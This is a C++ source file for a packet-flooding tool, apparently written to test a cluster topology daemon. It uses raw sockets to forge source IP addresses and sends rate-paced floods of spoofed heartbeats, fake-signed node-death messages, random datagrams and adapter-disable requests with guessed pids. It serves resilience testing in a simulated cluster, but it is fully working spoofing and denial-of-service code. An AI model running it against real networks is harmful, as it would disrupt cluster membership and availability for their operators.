// tpsv_flood: sends daemon datagrams at a set rate for the attack and flood scripts of
// the topology daemon, from any source address (a raw socket writes the IP header), so
// one host can speak for another: the switch of a simulated cluster forging its nodes.
//
//   tpsv_flood --from A[,A...] --to B[,B...] [--rate N] [--seconds S] [--count N]
//              [--kind heartbeat|signed|random|client] [--group ADDR:INST] [--port P]
//              [--version V] [--bytes N] [--every-ms M]
// heartbeat: a well-formed HEART_BEAT from the source's adapter (instance 0x40000001) in
//   the group, to the destination's; signed: a DEATH_IN_FAMILY whose signature of 16
//   made-up bytes claims key version V, so a receiver that checks it must verify it;
//   random: N random bytes (10 by default); client: HB_DISABLE_ADAPTER (138) of offset 0
//   with pid and descriptor guesses (pid 1 to 400, descriptor 5 to 25 in turn).
// Sources and destinations are taken in turn. Prints "sent N in S s" at the end.
#include <arpa/inet.h>
#include <errno.h>
#include <netinet/in.h>
#include <netinet/ip.h>
#include <netinet/udp.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/socket.h>
#include <time.h>
#include <unistd.h>

#include <algorithm>
#include <random>
#include <string>
#include <vector>

namespace {

constexpr int kBatch = 256;
constexpr int kHeader = 76;

[[noreturn]] void usage()
{
    fprintf(stderr, "usage: tpsv_flood --from A[,A...] --to B[,B...] [--rate N] [--seconds S] [--count N] "
                    "[--kind heartbeat|signed|random|client] [--group ADDR:INST] [--port P] [--version V] "
                    "[--bytes N] [--every-ms M]\n");
    exit(2);
}

std::vector<uint32_t> addresses(const char *list)
{
    std::vector<uint32_t> out;
    std::string s = list;
    for (size_t at = 0; at <= s.size();) {
        const size_t end = s.find(',', at);
        const std::string one = s.substr(at, end == std::string::npos ? std::string::npos : end - at);
        in_addr a;
        if (inet_pton(AF_INET, one.c_str(), &a) != 1)
            usage();
        out.push_back(a.s_addr);
        if (end == std::string::npos)
            break;
        at = end + 1;
    }
    return out;
}

double now_s()
{
    timespec t;
    clock_gettime(CLOCK_MONOTONIC, &t);
    return static_cast<double>(t.tv_sec) + static_cast<double>(t.tv_nsec) / 1e9;
}

void put32(std::string &b, size_t at, uint32_t v)
{
    memcpy(&b[at], &v, 4);
}

// The payload of a datagram from src to dst (what changes from one to the next the
// sending loop writes: random bytes, a signature, the pid and descriptor guesses).
std::string payload(const std::string &kind, uint32_t src, uint32_t dst, uint32_t group_address,
                    uint32_t group_instance, int version, size_t bytes, std::mt19937 &rng)
{
    if (kind == "random") {
        std::string b(bytes, '\0');
        for (char &c : b)
            c = static_cast<char>(rng());
        return b;
    }
    std::string b(kHeader, '\0');
    constexpr uint32_t kInstance = 0x40000001;
    put32(b, 16, 6u << 16 | 1u); // version 1.6
    put32(b, 20, src);
    put32(b, 24, kInstance);
    put32(b, 28, group_address);
    put32(b, 32, group_instance);
    put32(b, 36, dst);
    put32(b, 40, kInstance);
    put32(b, 44, group_address);
    put32(b, 48, group_instance);
    put32(b, 56, static_cast<uint32_t>(time(nullptr)));
    if (kind == "heartbeat") {
        put32(b, 8, 10);
    } else if (kind == "signed") {
        put32(b, 0, static_cast<uint32_t>(version));
        put32(b, 4, 16);
        put32(b, 8, 11);
        put32(b, 12, 16 + 8);
        for (int i = 0; i < 16; ++i)
            b.push_back(static_cast<char>(rng()));
        b.append(8, '\0');
        put32(b, kHeader + 16, dst);
    } else if (kind == "client") {
        put32(b, 8, 138);
        put32(b, 12, 2);
        b.append(2, '\0');
    } else {
        usage();
    }
    return b;
}

uint16_t checksum(const void *data, size_t n)
{
    const auto *p = static_cast<const unsigned char *>(data);
    uint32_t sum = 0;
    for (size_t i = 0; i + 1 < n; i += 2)
        sum += static_cast<uint32_t>(p[i] << 8 | p[i + 1]);
    if (n & 1)
        sum += static_cast<uint32_t>(p[n - 1] << 8);
    while (sum >> 16)
        sum = (sum & 0xffff) + (sum >> 16);
    return htons(static_cast<uint16_t>(~sum));
}

} // namespace

int main(int argc, char **argv)
{
    std::vector<uint32_t> from, to;
    double rate = 1000, seconds = 1, every_ms = 0;
    unsigned long count = 0;
    std::string kind = "heartbeat";
    uint32_t group_address = 0, group_instance = 0;
    int port = 4890, version = 1;
    size_t bytes = 10;
    for (int i = 1; i < argc; ++i) {
        const std::string a = argv[i];
        if (i + 1 >= argc)
            usage();
        const char *v = argv[++i];
        if (a == "--from")
            from = addresses(v);
        else if (a == "--to")
            to = addresses(v);
        else if (a == "--rate")
            rate = atof(v);
        else if (a == "--seconds")
            seconds = atof(v);
        else if (a == "--count")
            count = strtoul(v, nullptr, 10);
        else if (a == "--kind")
            kind = v;
        else if (a == "--port")
            port = atoi(v);
        else if (a == "--version")
            version = atoi(v);
        else if (a == "--bytes")
            bytes = strtoul(v, nullptr, 10);
        else if (a == "--every-ms")
            every_ms = atof(v);
        else if (a == "--group") {
            std::string g = v;
            const size_t colon = g.find(':');
            if (colon == std::string::npos)
                usage();
            group_address = addresses(g.substr(0, colon).c_str())[0];
            group_instance = static_cast<uint32_t>(strtoul(g.substr(colon + 1).c_str(), nullptr, 0));
        } else
            usage();
    }
    if (from.empty() || to.empty() || rate <= 0 || seconds <= 0 || bytes > 65000)
        usage();
    if (every_ms > 0)
        rate = 1000.0 / every_ms;
    const int fd = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
    if (fd < 0) {
        perror("tpsv_flood: socket");
        return 1;
    }
    int sndbuf = 1 << 22;
    (void)setsockopt(fd, SOL_SOCKET, SO_SNDBUF, &sndbuf, sizeof sndbuf);
    std::mt19937 rng(static_cast<unsigned>(getpid()));

    // One frame per source and destination, made once: each datagram then changes only
    // what must differ (the random bytes, a signature, the guesses), so the sender keeps
    // up with the rate.
    struct Frame {
        std::string bytes;
        sockaddr_in to;
    };
    std::vector<Frame> made;
    const size_t pairs = std::max(from.size(), to.size());
    for (size_t i = 0; i < pairs; ++i) {
        const uint32_t src = from[i % from.size()], dst = to[i % to.size()];
        const std::string body = payload(kind, src, dst, group_address, group_instance, version, bytes, rng);
        Frame f;
        f.bytes.assign(sizeof(iphdr) + sizeof(udphdr) + body.size(), '\0');
        auto *ip = reinterpret_cast<iphdr *>(&f.bytes[0]);
        ip->version = 4;
        ip->ihl = 5;
        ip->ttl = 64;
        ip->protocol = IPPROTO_UDP;
        ip->saddr = src;
        ip->daddr = dst;
        ip->tot_len = htons(static_cast<uint16_t>(f.bytes.size()));
        auto *udp = reinterpret_cast<udphdr *>(&f.bytes[sizeof(iphdr)]);
        udp->source = htons(static_cast<uint16_t>(port));
        udp->dest = htons(static_cast<uint16_t>(port));
        udp->len = htons(static_cast<uint16_t>(sizeof(udphdr) + body.size()));
        udp->check = 0; // none: IPv4 allows it
        memcpy(&f.bytes[sizeof(iphdr) + sizeof(udphdr)], body.data(), body.size());
        f.to = {};
        f.to.sin_family = AF_INET;
        f.to.sin_addr.s_addr = dst;
        made.push_back(std::move(f));
    }
    constexpr size_t kData = sizeof(iphdr) + sizeof(udphdr);
    std::vector<std::string> frames(kBatch);
    std::vector<iovec> iov(kBatch);
    std::vector<mmsghdr> msgs(kBatch);
    const double start = now_s();
    unsigned long sent = 0, errors = 0;
    for (unsigned long n = 0;;) {
        const double elapsed = now_s() - start;
        if ((count == 0 && elapsed >= seconds) || (count != 0 && n >= count))
            break;
        // Paced: no further ahead than the rate allows.
        const double due = static_cast<double>(n) / rate;
        if (due > elapsed) {
            const double wait = due - elapsed;
            timespec t = {static_cast<time_t>(wait), static_cast<long>((wait - static_cast<long>(wait)) * 1e9)};
            nanosleep(&t, nullptr);
            continue;
        }
        int k = 0;
        const unsigned long batch_end = count != 0 ? std::min<unsigned long>(count, n + kBatch) : n + kBatch;
        for (; n < batch_end && k < kBatch && static_cast<double>(n) / rate <= elapsed + 0.001; ++n, ++k) {
            Frame &m = made[n % made.size()];
            std::string &f = frames[k];
            f = m.bytes;
            reinterpret_cast<iphdr *>(&f[0])->id = htons(static_cast<uint16_t>(n));
            auto *ip = reinterpret_cast<iphdr *>(&f[0]);
            ip->check = 0;
            ip->check = checksum(ip, sizeof *ip);
            const uint32_t mark = static_cast<uint32_t>(n);
            if (kind == "random" && f.size() >= kData + 4) {
                const uint32_t r = static_cast<uint32_t>(rng());
                memcpy(&f[kData], &r, 4);
            } else if (kind == "signed") {
                memcpy(&f[kData + kHeader], &mark, 4); // another made-up signature each time
            } else if (kind == "client") {
                const uint32_t pid = static_cast<uint32_t>(1 + n % 400), sfd = static_cast<uint32_t>(5 + (n / 400) % 21);
                memcpy(&f[kData + 64], &pid, 4);
                memcpy(&f[kData + 68], &sfd, 4);
            }
            iov[k] = {f.data(), f.size()};
            msgs[k] = {};
            msgs[k].msg_hdr.msg_name = &m.to;
            msgs[k].msg_hdr.msg_namelen = sizeof m.to;
            msgs[k].msg_hdr.msg_iov = &iov[k];
            msgs[k].msg_hdr.msg_iovlen = 1;
        }
        for (int done = 0; done < k;) {
            const int r = sendmmsg(fd, msgs.data() + done, static_cast<unsigned>(k - done), 0);
            if (r > 0) {
                done += r;
                sent += static_cast<unsigned long>(r);
            } else if (r < 0 && errno == EINTR) {
                continue;
            } else {
                ++errors; // a full queue: this one is lost, as the flood would lose it
                ++done;
            }
        }
    }
    printf("sent %lu in %.1f s (%lu lost at the sender)\n", sent, now_s() - start, errors);
    return 0;
}
